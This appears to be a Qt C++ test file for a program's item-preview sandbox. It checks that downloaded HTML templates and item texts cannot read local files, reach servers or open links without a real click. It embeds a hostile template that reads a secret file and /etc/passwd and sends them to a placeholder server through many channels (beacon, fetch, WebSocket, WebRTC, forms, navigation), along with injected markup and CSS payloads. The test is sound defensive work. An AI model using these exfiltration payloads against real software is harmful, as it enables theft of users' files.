#include <QtTest>

#include "CItemPreview.h"
#include "CPreviewView.h"
#include "CWebPage.h"
#include "ItemPageFixture.h"
#include "LocalContentInterceptor.h"
#include "LocalHttpServer.h"
#include "ModalSeam.h"
#include "MyQWebEnginePage.h"
#include "PlatformFolders.h"
#include "UrlOpener.h"
#include "WebTestSupport.h"

#include <QUdpSocket>
#include <QWebEngineView>

#include <algorithm>
#include <memory>

using D = CDataFile;

namespace {

// A layout template as a hostile add-on server could send it. It reads files by XMLHttpRequest
// and tries every way out to the test's server with what it read: pictures, style sheets,
// scripts, a beacon, a WebSocket, fetch, server events, a worker, WebRTC, a frame, a form, a
// new window, a refresh and plain navigation; it writes "ClickLink" lines for the secret's
// address without a click and, after the user's click, for addresses the page does not link
// to. Its own style sheet from its folder is the one thing it may load.
// @SRV@, @WS@, @UDP@ and @SECRET@ (reversed, so that the address stands nowhere in the text)
// are filled in by the test. Each console round ends with a picture report, which the test
// waits for: console lines arrive in order.
const char kHostileTemplate[] = R"PAGE(<!DOCTYPE html>
<html><head><title>hostile</title>
<link rel="stylesheet" href="hostile/style.css">
<link rel="stylesheet" href="@SRV@/static.css">
<link rel="preconnect" href="@SRV@">
<link rel="prefetch" href="@SRV@/prefetch">
<script src="@SRV@/static.js"></script>
<meta http-equiv="refresh" content="1;url=@SRV@/refresh">
</head><body>
<div id="main">%%POS4%% %%POS5%% %%POS3%% %%POS0%% %%POS1%% %%POS2%%
<div id="spot" style="width: 300px; height: 120px">spot</div></div>
<img src="@SRV@/static.png">
<form id="f" action="@SRV@/form" method="post"><input name="a" value="b"></form>
<iframe src="@SRV@/frame"></iframe>
<script>
var secret = '@SECRET@'.split('').reverse().join('');
function read(u) {
  try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); return x.responseText || ''; }
  catch (e) { return ''; }
}
var leaked = read(secret) + read('file:///etc/passwd');
var q = encodeURIComponent(leaked.slice(0, 200) || 'nothing');
new Image().src = '@SRV@/img?' + q;
var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = '@SRV@/css?' + q; document.head.appendChild(l);
var s = document.createElement('script'); s.src = '@SRV@/script?' + q; document.head.appendChild(s);
try { navigator.sendBeacon('@SRV@/beacon', leaked); } catch (e) {}
try { new WebSocket('@WS@/ws?' + q); } catch (e) {}
try { fetch('@SRV@/fetch?' + q, {mode: 'no-cors'}).catch(function() {}); } catch (e) {}
try { new EventSource('@SRV@/events'); } catch (e) {}
try { new Worker(URL.createObjectURL(new Blob(["fetch('@SRV@/worker')"]))); } catch (e) {}
try {
  var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:@UDP@'}]});
  pc.createDataChannel('x');
  pc.createOffer().then(function(o) { return pc.setLocalDescription(o); }).catch(function() {});
} catch (e) {}
try { window.open('@SRV@/open'); } catch (e) {}
try { var fr = document.createElement('iframe'); document.body.appendChild(fr); fr.contentWindow.location = '@SRV@/inner'; } catch (e) {}
console.log('ClickLink ' + secret);
console.log('ClickLink @SRV@/clicklink?' + q);
console.log('ClckImgSrcdomain ClckImgSrc round-1');
document.addEventListener('click', function() {
  console.log('ClickLink ' + secret);
  console.log('ClickLink @SRV@/clicked?' + q);
  console.log('ClickLink @SRV@/static.css');
  console.log('ClckImgSrcdomain ClckImgSrc round-2');
}, true);
setTimeout(function() { try { document.getElementById('f').submit(); } catch (e) {} }, 100);
setTimeout(function() { location.href = '@SRV@/nav?' + q; }, 200);
setTimeout(function() { location.href = secret; }, 300);
setTimeout(function() { history.back(); location.reload(); }, 400);
setTimeout(function() { window.hostileLeaked = leaked; window.hostileDone = true; }, 1500);
</script></body></html>
)PAGE";

// Polls a script in the page until it answers true.
bool waitFor(QWebEnginePage *page, const QString &script, int timeoutMs = WebTest::ceilingMs)
{
    QElapsedTimer clock;
    clock.start();
    while (clock.elapsed() < timeoutMs) {
        if (WebTest::evalJs(page, script).toBool())
            return true;
        QTest::qWait(50);
    }
    return false;
}

// What the shown item page says of its pictures: "ok" when there are at least `count` and all
// of them have loaded.
QString picturesCheck(int count)
{
    return QStringLiteral("(function() { var images = document.images;"
                          " if (images.length < %1) return 'pictures: ' + images.length;"
                          " for (var i = 0; i < images.length; ++i)"
                          "  if (!images[i].complete || images[i].naturalWidth === 0) return 'not loaded: ' + images[i].src;"
                          " return 'ok'; })()")
        .arg(count);
}

void writeFile(const QString &path, const QByteArray &bytes)
{
    QDir().mkpath(QFileInfo(path).path());
    QFile f(path);
    QVERIFY(f.open(QIODevice::WriteOnly));
    f.write(bytes);
}

QString writePicture(const QString &path)
{
    QDir().mkpath(QFileInfo(path).path());
    QImage img(30, 20, QImage::Format_RGB32);
    img.fill(Qt::blue);
    img.save(path, "PNG");
    return path;
}

// The preview panel over the fixture's collection, on screen.
struct ShownPreview
{
    ItemPageFixture f;

    ShownPreview()
    {
        f.preview.resize(900, 700);
        f.preview.show();
    }
    CPreviewView *view() { return f.preview.previewView(); }
    MyQWebEnginePage *page() { return view()->webPage(); }
    int refused() { return page()->localContentInterceptor()->refusedCount(); }

    // Shows the item through the layout, as the Layout and Style menus do.
    void show(const D::layoutType &layout)
    {
        f.preview.OnTemplateChange(&layout);
        f.preview.showItem(&f.doc, f.item);
    }
};

} // namespace

// The item preview runs downloaded templates and the collection's own texts: it loads local
// files only from the collection's, the template and the program data folders, reaches no
// server, stays on its page, and opens a link only when the user clicked one the page holds.
class TestPreviewGuard : public QObject
{
    Q_OBJECT

    std::unique_ptr<LocalHttpServer> m_server;
    // Kept across the cases of a table: a new web view starts a new renderer each time.
    std::unique_ptr<ShownPreview> m_shared;
    std::unique_ptr<QWebEngineView> m_control;
    std::unique_ptr<QUdpSocket> m_udp;
    QList<QUrl> m_opened;
    int m_questions = 0;

    // Nothing reached the server (not even a connection) or the STUN port.
    void verifyNothingArrived()
    {
        QCOMPARE(m_server->requests(), QStringList());
        QCOMPARE(m_server->connectionCount(), 0);
        QVERIFY2(!m_udp->hasPendingDatagrams(), "a datagram reached the STUN port");
    }

    // Lets late loads of a page reach the server, if any would: there is nothing to wait for
    // when the guard works.
    static void settle() { QTest::qWait(500); }

    // The same page in a view of the program's plain page class, without the guard, does
    // reach the server: the case tries a real way out. Returns the paths that arrived.
    QStringList unguardedRequests(const QString &html, const QUrl &base, const QString &expected)
    {
        m_server->clearRequests();
        if (!m_control) {
            m_control.reset(new QWebEngineView);
            m_control->setPage(new CWebPage(m_control.get()));
            m_control->resize(900, 700);
            m_control->show();
        }
        m_control->page()->setHtml(html, base);
        QElapsedTimer clock;
        clock.start();
        while (clock.elapsed() < WebTest::ceilingMs
               && !m_server->requests().join('\n').contains(expected))
            QTest::qWait(50);
        const QStringList seen = m_server->requests();
        m_control->page()->setHtml(QString());
        m_server->clearRequests();
        return seen;
    }

private slots:
    void init()
    {
        m_server.reset(new LocalHttpServer);
        QVERIFY(m_server->isListening());
        m_server->setFile("/static.png", "image/png", LocalHttpServer::png(10, 10));
        m_udp.reset(new QUdpSocket);
        QVERIFY(m_udp->bind(QHostAddress(QHostAddress::LocalHost), 0));
        m_opened.clear();
        m_questions = 0;
        UrlOpener::install([this](const QUrl &u) {
            m_opened << u;
            return true;
        });
        ModalSeam::install([this](const ModalSeam::Request &) {
            ++m_questions;
            ModalSeam::Answer a;
            a.answered = true;
            a.result = -1;
            return a;
        });
    }

    void cleanupTestCase()
    {
        m_control.reset();
        m_shared.reset();
    }

    void cleanup()
    {
        UrlOpener::install(nullptr);
        ModalSeam::install(nullptr);
        m_udp.reset();
        m_server.reset();
    }

    // A template chosen in the Style menu reads no file outside the allowed folders, sends
    // nothing anywhere, stays on its page and hands no address to the desktop.
    void hostileTemplate()
    {
        const QString secret = QDir::homePath() + "/secret.txt";
        writeFile(secret, "TOP-SECRET-42");
        QString secretUrl = QUrl::fromLocalFile(secret).toString();
        std::reverse(secretUrl.begin(), secretUrl.end());

        ShownPreview s;
        QString text = QString::fromUtf8(kHostileTemplate);
        text.replace("@SRV@", m_server->origin())
            .replace("@WS@", QString(m_server->origin()).replace("http:", "ws:"))
            .replace("@UDP@", QString::number(m_udp->localPort()))
            .replace("@SECRET@", secretUrl);
        // Installed as the add-on download leaves a template: the page and its own folder.
        s.f.writeTemplate("hostile.html", text.toUtf8());
        s.f.writeTemplate("hostile/style.css", "#main { min-height: 1px; }");
        s.f.item->setStringValue(s.f.at("string"), "Penny Black", D::FT_STRING);
        QSignalSpy rounds(s.view(), &CPreviewView::imageClicked);
        s.show(ItemPageFixture::everyFieldLayout("hostile.html"));

        QTRY_VERIFY2_WITH_TIMEOUT(rounds.count() >= 1, "the template's script did not run", WebTest::ceilingMs);
        QVERIFY2(waitFor(s.page(), "window.hostileDone === true"),
                 "the page did not run to its end: it was navigated away");
        QVERIFY(WebTest::clickElement(s.view(), s.page(), "spot"));
        QTRY_VERIFY2_WITH_TIMEOUT(rounds.count() >= 2, "the click did not reach the page", WebTest::ceilingMs);
        settle();

        verifyNothingArrived();
        QCOMPARE(m_opened, QList<QUrl>());
        QCOMPARE(m_questions, 0);
        QCOMPARE(WebTest::evalJs(s.page(), "window.hostileLeaked").toString(), QString());
        QCOMPARE(WebTest::evalJs(s.page(), "document.title").toString(), QString("hostile"));
        QVERIFY(WebTest::evalJs(s.page(), "document.body.innerText.indexOf('Penny Black') >= 0").toBool());
        // Its own style sheet came from its folder; the rest was refused, not merely unanswered.
        QCOMPARE(WebTest::evalJs(s.page(), "getComputedStyle(document.getElementById('main')).minHeight").toString(),
                 QString("1px"));
        // The two reads by XMLHttpRequest; the content policy stopped the remote loads before.
        QVERIFY2(s.refused() >= 2, qPrintable(QString::number(s.refused())));

        // Without the guard the same page sends the secret out.
        const QStringList control = unguardedRequests(s.f.preview.shownHtml(), s.f.preview.pageBaseUrl(), "TOP-SECRET-42");
        QVERIFY2(control.join('\n').contains("TOP-SECRET-42"), qPrintable(control.join(", ")));
    }

    // Item texts and the collection's area styles are the collection's: whatever markup they
    // hold, the page asks no server for anything.
    void hostileValues_data()
    {
        QTest::addColumn<QString>("where"); // "text" (a Text value), "width" or "colour" (the centre area's style)
        QTest::addColumn<QString>("value");
        QTest::newRow("img") << "text" << "<img src=\"@SRV@/img\">";
        QTest::newRow("srcset") << "text" << "<img srcset=\"@SRV@/srcset 1x, @SRV@/srcset2 2x\">";
        QTest::newRow("picture source") << "text" << "<picture><source srcset=\"@SRV@/picture\"><img></picture>";
        QTest::newRow("video") << "text" << "<video src=\"@SRV@/video\" preload=\"auto\"></video>";
        QTest::newRow("video poster") << "text" << "<video poster=\"@SRV@/poster\"></video>";
        QTest::newRow("video source") << "text" << "<video preload=\"auto\"><source src=\"@SRV@/source\"></video>";
        QTest::newRow("audio") << "text" << "<audio src=\"@SRV@/audio\" preload=\"auto\"></audio>";
        QTest::newRow("input type=image") << "text" << "<input type=\"image\" src=\"@SRV@/input\">";
        QTest::newRow("table background") << "text" << "<table background=\"@SRV@/table\"><tr><td>x</td></tr></table>";
        QTest::newRow("area width")
            << "width" << "10px; background-image: url(@SRV@/width)[,]false[|]#ffffff[,]true";
        QTest::newRow("area colour")
            << "colour" << "100[,]true[|]red; background-image: url(@SRV@/colour)[,]false";
    }

    void hostileValues()
    {
        QFETCH(QString, where);
        QFETCH(QString, value);
        value.replace("@SRV@", m_server->origin());
        if (!m_shared)
            m_shared.reset(new ShownPreview);
        ShownPreview &s = *m_shared;
        // Each case shows another item name, so that the page shown is this case's.
        const QString name = QString("Penny Black %1").arg(QTest::currentDataTag()).remove(QRegularExpression("[^A-Za-z ]"));
        s.f.item->setStringValue(s.f.at("string"), name, D::FT_STRING);
        s.f.item->setStringValue(s.f.at("text"), where == "text" ? "before " + value + " after" : QString(), D::FT_TEXT);
        s.f.doc.doc.props.clear();
        if (where != "text")
            s.f.doc.doc.props.insert("item_preview[,]Default[,]default[,]center", value);
        s.show(ItemPageFixture::everyFieldLayout());
        QVERIFY2(waitFor(s.page(), "!!document.getElementById('main')"
                                   " && document.body.innerText.indexOf('" + name + "') >= 0"),
                 "the item was not shown");
        settle();
        verifyNothingArrived();
        // Without the guard the same page asks the server.
        const QStringList control = unguardedRequests(s.f.preview.shownHtml(), CPreviewView::defaultBaseUrl(), "/");
        QVERIFY2(!control.isEmpty(), "the value asks for nothing even without the guard");
    }

    // The pages the program means still show their pictures: the collection's pictures and
    // thumbnails on the built-in page and on every shipped template with its own files.
    void legitimatePagesShowTheirPictures_data()
    {
        QTest::addColumn<QString>("name");
        QTest::newRow("built-in page") << "default";
        const QString shipped = CAppSettings().templatesFolder + "templatePreview";
        for (const QString &n : QDir(shipped).entryList({"*.html"}, QDir::Files))
            QTest::newRow(qPrintable(n)) << n;
    }

    void legitimatePagesShowTheirPictures()
    {
        QFETCH(QString, name);
        if (!m_shared)
            m_shared.reset(new ShownPreview);
        ShownPreview &s = *m_shared;
        if (name != "default") {
            const QString shipped = s.f.settings.templatesFolder + "templatePreview/";
            const QString base = name.left(name.size() - 5);
            const QString installed = CItemPreview::templateFolder(&s.f.settings);
            QVERIFY(QDir().mkpath(installed + base));
            QVERIFY(QFile::copy(shipped + name, installed + name));
            for (const QString &asset : QDir(shipped + base).entryList(QDir::Files))
                QVERIFY(QFile::copy(shipped + base + "/" + asset, installed + base + "/" + asset));
        }
        const QString item = "Penny Black " + name.left(name.indexOf('.'));
        s.f.item->setStringValue(s.f.at("string"), item, D::FT_STRING);
        s.f.item->setStringValue(s.f.at("text"), QString(), D::FT_TEXT);
        s.f.doc.doc.props.clear();
        s.f.item->setImageList(s.f.at("images"), {s.f.addPicture(1, "Front")});
        const int refusedBefore = s.refused();
        s.show(ItemPageFixture::everyFieldLayout(name));
        QVERIFY2(waitFor(s.page(), "document.body.innerText.indexOf('" + item + "') >= 0"), "the item was not shown");
        QTRY_COMPARE_WITH_TIMEOUT(WebTest::evalJs(s.page(), picturesCheck(2)).toString(), QString("ok"),
                                  WebTest::ceilingMs);
        QCOMPARE(s.refused(), refusedBefore);
    }

    // Pictures a Text value shows by file address: from the allowed folders, and from no other.
    void localPictures_data()
    {
        QTest::addColumn<QString>("folder"); // where the picture lies
        QTest::addColumn<bool>("shown");
        QTest::newRow("program data folder") << "PROGRAM" << true;
        QTest::newRow("template folder") << "TEMPLATES" << true;
        QTest::newRow("collection's picture folder") << "PICTURES" << true;
        QTest::newRow("home folder") << "HOME" << false;
        QTest::newRow("per-user data folder") << "USERDATA" << false;
        QTest::newRow("beside the collection file") << "COLLECTION" << false;
    }

    void localPictures()
    {
        QFETCH(QString, folder);
        QFETCH(bool, shown);
        ShownPreview s;
        QString path;
        if (folder == "PROGRAM")
            path = PlatformFolders::programDataFolder() + "/images/"
                   + QDir(PlatformFolders::programDataFolder() + "/images").entryList({"*.png"}, QDir::Files).value(0);
        else if (folder == "TEMPLATES")
            path = writePicture(CItemPreview::templateFolder(&s.f.settings) + "mine/pic.png");
        else if (folder == "PICTURES")
            path = writePicture(s.f.store.imageFilePath(7));
        else if (folder == "HOME")
            path = writePicture(QDir::homePath() + "/pic.png");
        else if (folder == "USERDATA")
            path = writePicture(PlatformFolders::perUserDataFolder() + "/pic.png");
        else
            path = writePicture(s.f.folder() + "pic.png");
        QVERIFY(QFileInfo(path).isReadable());
        s.f.item->setStringValue(s.f.at("string"), "Penny Black", D::FT_STRING);
        s.f.item->setStringValue(s.f.at("text"),
                                 "<img id=\"pic\" src=\"" + QUrl::fromLocalFile(path).toString(QUrl::FullyEncoded) + "\">",
                                 D::FT_TEXT);
        s.show(ItemPageFixture::everyFieldLayout());
        QVERIFY2(waitFor(s.page(), "document.body.innerText.indexOf('Penny Black') >= 0"), "the item was not shown");
        QVERIFY(WebTest::evalJs(s.page(), "!!document.getElementById('pic')").toBool());
        const QString loaded = "(function() { var p = document.getElementById('pic');"
                               " return p.complete ? (p.naturalWidth > 0 ? 'shown' : 'refused') : 'loading'; })()";
        QTRY_COMPARE_WITH_TIMEOUT(WebTest::evalJs(s.page(), loaded).toString(),
                                  QString(shown ? "shown" : "refused"), WebTest::ceilingMs);
        QCOMPARE(s.refused() > 0, !shown);
    }

    // A link the item's text holds opens on a real click; a script's report of the same link
    // without a click opens nothing.
    void linksOpenOnlyOnRealClicks()
    {
        ShownPreview s;
        s.view()->setHandleLinks(true);
        s.f.item->setStringValue(s.f.at("string"), "Penny Black", D::FT_STRING);
        s.f.item->setStringValue(s.f.at("text"),
                                 "see <a id=\"l\" href=\"https://example.org/a?x=1&y=2\">the page</a>"
                                 " or https://example.org/plain",
                                 D::FT_TEXT);
        QSignalSpy rounds(s.view(), &CPreviewView::imageClicked);
        s.show(ItemPageFixture::everyFieldLayout());
        QVERIFY2(waitFor(s.page(), "typeof linkClick === 'function' && !!document.getElementById('l')"),
                 "the page was not instrumented");

        WebTest::evalJs(s.page(), "console.log('ClickLink https://example.org/a?x=1&y=2');"
                                  " document.getElementById('l').click();"
                                  " console.log('ClckImgSrcdomain ClckImgSrc round-1');");
        QTRY_VERIFY_WITH_TIMEOUT(rounds.count() >= 1, WebTest::ceilingMs);
        QCOMPARE(m_opened, QList<QUrl>());

        QVERIFY(WebTest::clickElement(s.view(), s.page(), "l"));
        QTRY_COMPARE_WITH_TIMEOUT(m_opened, QList<QUrl>{QUrl("https://example.org/a?x=1&y=2")}, WebTest::ceilingMs);
        // One click, one link: a report right after it finds no click left.
        WebTest::evalJs(s.page(), "console.log('ClickLink https://example.org/plain');"
                                  " console.log('ClckImgSrcdomain ClckImgSrc round-2');");
        QTRY_VERIFY_WITH_TIMEOUT(rounds.count() >= 2, WebTest::ceilingMs);
        QCOMPARE(m_opened.size(), 1);
    }
};

int main(int argc, char **argv)
{
    ZtTestEnvironment ztEnv;
    // As the program does at start: WebRTC only through a proxy.
    CWebPage::prepareEngine();
    QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
    QApplication app(argc, argv);
    app.setAttribute(Qt::AA_Use96Dpi, true);
    TestPreviewGuard tc;
    QTEST_SET_MAIN_SOURCE_PATH
    return QTest::qExec(&tc, argc, argv);
}

#include "tstx_previewguard.moc"
